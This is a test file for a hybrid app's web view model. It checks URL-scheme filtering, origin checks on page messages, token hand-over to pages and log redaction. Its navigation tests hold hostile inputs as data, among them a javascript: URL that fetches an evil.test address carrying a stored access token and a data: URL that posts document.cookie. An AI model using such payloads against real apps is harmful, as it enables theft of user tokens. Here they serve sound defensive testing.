import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { overrideAppSettings } from '@/app/app_settings';
import { flutterPageClose } from '@/hybrid/local_router';
import { WebViewApiService } from '@/modules/web_page/api/web_view_api_service';
import { WebViewRepository } from '@/modules/web_page/repository/web_view_repository';
import { DefaultWebViewModel } from '@/modules/web_page/viewmodel/default_web_view_model';
import type { YxDriverFission } from '@/modules/web_page/viewmodel/yx_driver_fission';
import {
  KEYBOARD_LISTENER_SCRIPT,
  SCREEN_FIT_SCRIPT,
  SCROLL_TO_BOTTOM_SCRIPT,
  TITLE_LISTENER_SCRIPT,
} from '@/modules/web_page/web_view/web_view_scripts';
import { closeTopRoute } from '@/toolkit/page_stack';
import { PLATFORM_CHANNEL } from '@/utils/platform_channel';
import { callServicePhoneDialog } from '@/yx_common/dialog/call_service_phone_dialog';
import { YxApiException } from '@/yx_common/net/yx_api_exception';
import { toJsonText, type JsonObject, type JsonValue } from '@/yx_common/utils/json_reader';
import type { FakeHost } from '../../../support/fake_host';
import { captureLog } from '../../../yx_common/net/captured_log';
import {
  SETTINGS_CHANNEL,
  scriptsRun,
  uninstallWebViewHost,
  webViewHost,
  type WebViewAnswers,
} from '../web_view_host';
import { testBed } from '../../../support';

vi.mock('@/hybrid/local_router', () => ({ flutterPageClose: vi.fn(() => Promise.resolve()) }));
vi.mock('@/yx_common/dialog/call_service_phone_dialog', () => ({ callServicePhoneDialog: vi.fn() }));
vi.mock('@/toolkit/page_stack', async (original) => ({
  ...(await original<typeof import('@/toolkit/page_stack')>()),
  closeTopRoute: vi.fn(),
}));

const PLATFORM_PAGE = 'https://h5.platform.test/function-h5/h5/oldInvitingNew/apply';
const OTHER_PAGE = 'https://h5.other.test/apply';
const TOKEN_RECORD = JSON.stringify({ accessToken: 'access-1', refreshToken: 'refresh-1', expireTime: 1 });

class FakeRepository extends WebViewRepository {
  readonly requests: JsonObject[] = [];
  answer: () => Promise<JsonValue> = () => Promise.resolve(null);

  constructor() {
    super(new WebViewApiService());
  }

  override driverSupportAdd(request: JsonObject): Promise<JsonValue> {
    this.requests.push(request);
    return this.answer();
  }
}

const settle = () => vi.advanceTimersByTimeAsync(20);

/** Presses back, letting the host's answers arrive. */
async function pressBack(): Promise<void> {
  const back = vm.backClick();
  await settle();
  await back;
}

let host: FakeHost;
let answers: WebViewAnswers;
let repository: FakeRepository;
let fission: { openInviteSheet: ReturnType<typeof vi.fn>; openLinkInviteSheet: ReturnType<typeof vi.fn> };
let log: ReturnType<typeof captureLog>;
let vm: DefaultWebViewModel;

function started(url = PLATFORM_PAGE, isShowDownImage = false, title = '邀请司机'): DefaultWebViewModel {
  vm = new DefaultWebViewModel(repository, undefined, fission as unknown as YxDriverFission);
  vm.onInit();
  vm.initState(title, url, isShowDownImage);
  return vm;
}

function webViewId(): string {
  return vm.webViewController?.id ?? '';
}

function post(channel: string, message: string, pageUrl = PLATFORM_PAGE) {
  return host.callApp(PLATFORM_CHANNEL, 'webViewMessage', { id: webViewId(), channel, message, pageUrl });
}

beforeEach(() => {
  vi.useFakeTimers();
  answers = { canGoBack: false, currentUrl: PLATFORM_PAGE };
  host = webViewHost(answers).on(SETTINGS_CHANNEL, 'getAccessModel', TOKEN_RECORD);
  repository = new FakeRepository();
  fission = { openInviteSheet: vi.fn(), openLinkInviteSheet: vi.fn() };
  log = testBed.log;
  overrideAppSettings({ h5Host: 'h5.platform.test', platformWebHosts: ['h5.platform.test'] });
});

afterEach(() => {
  vm?.onClose();
  uninstallWebViewHost(host);
  vi.clearAllMocks();
});

describe('DefaultWebViewModel start', () => {
  it('creates the web view with its six channels and loads the address', async () => {
    started(`${PLATFORM_PAGE}?accessToken=secret-1`);
    await settle();
    expect(vm.title.value).toBe('邀请司机');
    expect(vm.isShowDownImage.value).toBe(false);
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewCreate')[0].args).toEqual({
      id: webViewId(),
      channels: [
        'submitRescueInfo',
        'titleChangeNotifier',
        'KeyboardHandler',
        'shareInfo',
        'invitationInfo',
        'getAuthTokens',
      ],
      javaScriptEnabled: true,
      zoomEnabled: true,
    });
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewLoadUrl')[0].args).toEqual({
      id: webViewId(),
      url: `${PLATFORM_PAGE}?accessToken=secret-1`,
    });
    expect(log.texts('error')).toContain(`这里是执行....${PLATFORM_PAGE}?accessToken=***`);
  });

  it('shows a picture as its own page, its address escaped', async () => {
    started('https://img.test/a.png?x=1&y="2"', true);
    await settle();
    expect(vm.isShowDownImage.value).toBe(true);
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewLoadUrl')).toEqual([]);
    const [{ args }] = host.callsOf(PLATFORM_CHANNEL, 'webViewLoadHtml');
    expect((args as { html: string }).html).toContain(
      '<img src="https://img.test/a.png?x=1&amp;y=&quot;2&quot;">',
    );
  });

  it('leaves with "页面走丢了..." after its first frame when the address is empty', async () => {
    started('');
    expect(vm.webViewController).toBeNull();
    expect(closeTopRoute).not.toHaveBeenCalled();
    await settle();
    expect(closeTopRoute).toHaveBeenCalledOnce();
    expect(testBed.toasts).toHaveBeenCalledWith('页面走丢了...');
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewCreate')).toEqual([]);
  });

  it.each([
    ['a script address', 'javascript:alert(document.cookie)', 'javascript:'],
    ['a data address', 'data:text/html,<script>alert(1)</script>', 'data:'],
    ['a file address', 'file:///data/app.db?x=1', 'file:'],
    ['a plain http address', 'http://other.test/x?accessToken=secret-h', 'http://other.test/x'],
  ])('loads nothing for %s the host opened it with, and leaves as lost', async (_case, url, shown) => {
    started(url);
    await settle();
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewCreate')).toEqual([]);
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewLoadUrl')).toEqual([]);
    expect(closeTopRoute).toHaveBeenCalledOnce();
    expect(log.texts().filter((line) => line.includes('https 地址'))).toEqual([
      `只加载 https 地址: ${shown}`,
    ]);
    expect(log.texts().join('\n')).not.toContain(url);
  });

  it('shows no picture of an address that is neither http nor https', async () => {
    vm.initState('', 'data:image/svg+xml,<svg onload="alert(1)"/>', true);
    await settle();
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewLoadHtml')).toEqual([]);
  });
});

describe('DefaultWebViewModel navigations and pages', () => {
  it('refuses a tel: link with the phone dialog for the number without plus signs', async () => {
    started();
    const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', {
      id: webViewId(),
      url: 'tel:+86+400-000-0000',
    });
    expect(answer).toMatchObject({ result: false });
    expect(callServicePhoneDialog).toHaveBeenCalledWith('86400-000-0000');
  });

  it.each([OTHER_PAGE, 'http://h5.other.test/apply'])(
    'lets the page go to the web address %s',
    async (url) => {
      started();
      const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', { id: webViewId(), url });
      expect(answer).toMatchObject({ result: true });
      expect(callServicePhoneDialog).not.toHaveBeenCalled();
    },
  );

  it.each([
    ['javascript:fetch("https://evil.test/?t=" + localStorage.accessModel)', 'javascript:'],
    ['data:text/html,<script>parent.postMessage(document.cookie, "*")</script>', 'data:'],
    ['file:///sdcard/Download/accessToken.txt', 'file:'],
    [
      'content://com.android.contacts/contacts?accessToken=secret-1',
      'content://com.android.contacts/contacts',
    ],
    ['blob:https://h5.platform.test/5f1c9a2e-8d41-4c1b-9a57-3e1f2b7c6d10', 'blob:'],
    ['about:blank', 'about:'],
    ['intent://scan/#Intent;scheme=scanner;package=com.example.scanner;end', 'intent://scan/'],
    ['weixin://dl/business/?t=secret-1', 'weixin://dl/business/'],
    ['/second.html', '(12 characters, not an address)'],
  ])('refuses %s and logs it as "%s", without its content', async (url, logged) => {
    started();
    const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', { id: webViewId(), url });
    expect(answer).toMatchObject({ result: false });
    expect(callServicePhoneDialog).not.toHaveBeenCalled();
    expect(log.texts('error')).toContain(`拒绝跳转非网页地址: ${logged}`);
    expect(log.texts().join('\n')).not.toContain('secret-1');
  });

  it('runs the title listener, the keyboard listener and the screen fit after every finished page', async () => {
    started();
    for (const url of [PLATFORM_PAGE, `${PLATFORM_PAGE}#2`]) {
      await host.callApp(PLATFORM_CHANNEL, 'webViewPageFinished', { id: webViewId(), url });
    }
    await settle();
    const scripts = [TITLE_LISTENER_SCRIPT, KEYBOARD_LISTENER_SCRIPT, SCREEN_FIT_SCRIPT];
    expect(scriptsRun(host)).toEqual([...scripts, ...scripts]);
  });
});

describe('DefaultWebViewModel channels', () => {
  it('titles the bar with titleChangeNotifier', async () => {
    started();
    await post('titleChangeNotifier', '活动中心');
    expect(vm.title.value).toBe('活动中心');
  });

  it.each<[string, string[]]>([
    ['{"type":"keyboardShow","data":{"heightDiff":300}}', [SCROLL_TO_BOTTOM_SCRIPT]],
    ['{"type":"keyboardHide"}', []],
    ['{"type":"focus","data":{"top":1}}', []],
  ])('scrolls to the bottom only for keyboardShow: %s', async (message, scripts) => {
    started();
    await post('KeyboardHandler', message);
    await settle();
    expect(scriptsRun(host)).toEqual(scripts);
  });

  it('logs a keyboard message that is not JSON', async () => {
    started();
    await post('KeyboardHandler', 'keyboardShow');
    expect(log.texts('error').some((line) => line.startsWith('解析键盘事件失败: '))).toBe(true);
  });

  it('opens the link sheet and the poster sheet', async () => {
    started();
    await post('shareInfo', '{"url":"https://h5.platform.test/share"}');
    await post('invitationInfo', '{"invitationCode":"YX8Q2M"}');
    await post('invitationInfo', '{}');
    expect(fission.openLinkInviteSheet).toHaveBeenCalledWith('https://h5.platform.test/share');
    expect(fission.openInviteSheet.mock.calls).toEqual([['YX8Q2M'], ['']]);
  });

  it('acts on nothing a page of another host posts', async () => {
    started();
    await post('titleChangeNotifier', '伪造', OTHER_PAGE);
    await post('shareInfo', '{"url":"https://x"}', OTHER_PAGE);
    await post('invitationInfo', '{"invitationCode":"A"}', OTHER_PAGE);
    await post('submitRescueInfo', '{"a":1}', OTHER_PAGE);
    await post('getAuthTokens', '', OTHER_PAGE);
    await settle();
    expect(vm.title.value).toBe('邀请司机');
    expect(fission.openLinkInviteSheet).not.toHaveBeenCalled();
    expect(fission.openInviteSheet).not.toHaveBeenCalled();
    expect(repository.requests).toEqual([]);
    expect(scriptsRun(host)).toEqual([]);
  });
});

describe('DefaultWebViewModel token hand-over', () => {
  function handedOver(): { script: string; origin: unknown }[] {
    return host
      .callsOf(PLATFORM_CHANNEL, 'webViewRunScript')
      .map((call) => call.args as { script: string; origin: unknown });
  }

  it('hands the tokens to the page it shows, bound to that page’s origin', async () => {
    started();
    await post('getAuthTokens', 'please');
    await settle();
    const [run] = handedOver();
    expect(run.origin).toBe('https://h5.platform.test');
    expect(run.script).toContain(
      JSON.stringify(JSON.stringify({ accessToken: 'access-1', refreshToken: 'refresh-1' })),
    );
    expect(run.script).toContain("typeof window.onYxAuthTokens === 'function'");
    expect(run.script).toContain("new CustomEvent('yxAuthTokens'");
  });

  it.each<[string, unknown, { accessToken: string; refreshToken: string }]>([
    ['no token record', null, { accessToken: '', refreshToken: '' }],
    ['an empty record', '', { accessToken: '', refreshToken: '' }],
    ['a record without a refresh token', '{"accessToken":"a"}', { accessToken: 'a', refreshToken: '' }],
    ['a record that is not JSON', 'broken', { accessToken: '', refreshToken: '' }],
  ])('hands empty tokens where they are missing: %s', async (_case, record, tokens) => {
    host.on(SETTINGS_CHANNEL, 'getAccessModel', record);
    started();
    await post('getAuthTokens', '');
    await settle();
    expect(handedOver()[0].script).toContain(JSON.stringify(JSON.stringify(tokens)));
  });

  it('logs a record that cannot be decoded, without quoting it', async () => {
    host.on(SETTINGS_CHANNEL, 'getAccessModel', '{"accessToken":7}');
    started();
    await post('getAuthTokens', '');
    await settle();
    const line = log.texts('error').find((text) => text.startsWith('getAuthTokens 解析 accessModel 失败: '));
    expect(line).toBeDefined();
    expect(line).not.toContain('7');
  });

  it.each([
    ['has navigated to another host', OTHER_PAGE],
    ['shows plain http', 'http://h5.platform.test/apply'],
    ['shows no page', null],
  ])('injects nothing when the web view %s meanwhile', async (_case, currentUrl) => {
    answers.currentUrl = currentUrl;
    started();
    await post('getAuthTokens', '');
    await settle();
    expect(handedOver()).toEqual([]);
  });

  it('logs a hand-over script that fails to run', async () => {
    host.on(PLATFORM_CHANNEL, 'webViewRunScript', () => ({
      __hostError: { code: 'gone', message: 'no page' },
    }));
    started();
    await post('getAuthTokens', '');
    await settle();
    expect(log.texts('error').some((line) => line.startsWith('getAuthTokens 注入脚本失败: '))).toBe(true);
  });
});

describe('DefaultWebViewModel rescue request', () => {
  it('posts the request unchanged, then shows "操作成功" and leaves', async () => {
    started();
    await post('submitRescueInfo', '{"address":"沪宁高速 K123","lng":121.5,"count":2}');
    await settle();
    expect(repository.requests).toHaveLength(1);
    expect(toJsonText(repository.requests[0])).toBe('{"address":"沪宁高速 K123","lng":121.5,"count":2}');
    expect(testBed.toasts).toHaveBeenCalledWith('操作成功');
    expect(closeTopRoute).toHaveBeenCalledOnce();
  });

  it('stays on the page and logs a failed request', async () => {
    repository.answer = () => Promise.reject(new YxApiException('救助服务繁忙', 500));
    started();
    await post('submitRescueInfo', '{"address":"沪宁高速"}');
    await settle();
    expect(closeTopRoute).not.toHaveBeenCalled();
    expect(testBed.toasts).not.toHaveBeenCalledWith('操作成功');
    expect(log.texts('error')).toContain('司机提交救助信息失败,失败原因救助服务繁忙');
  });
});

describe('DefaultWebViewModel back and close', () => {
  it('goes back in the web view while it can, then closes the page', async () => {
    started();
    answers.canGoBack = true;
    await pressBack();
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewGoBack')).toHaveLength(1);
    expect(flutterPageClose).not.toHaveBeenCalled();
    answers.canGoBack = false;
    await pressBack();
    expect(flutterPageClose).toHaveBeenCalledOnce();
  });

  it('closes the page when the question fails', async () => {
    host.on(PLATFORM_CHANNEL, 'webViewCanGoBack', () => ({ __hostError: { code: 'gone', message: '' } }));
    started();
    await pressBack();
    expect(flutterPageClose).toHaveBeenCalledOnce();
  });

  it('disposes its web view with the route; afterwards nothing acts on the stack', async () => {
    started();
    vm.onClose();
    await pressBack();
    expect(flutterPageClose).not.toHaveBeenCalled();
    expect(host.callsOf(PLATFORM_CHANNEL, 'webViewDispose')[0].args).toEqual({ id: webViewId() });
    const answer = await host.callApp(PLATFORM_CHANNEL, 'webViewNavigation', {
      id: webViewId(),
      url: OTHER_PAGE,
    });
    expect(answer).toMatchObject({ result: false });
  });

  it('shows the save failure for a picture without an address', async () => {
    started();
    await vm.saveImageDown('');
    expect(testBed.toasts).toHaveBeenCalledWith('保存图片失败,请稍后重试!');
  });
});
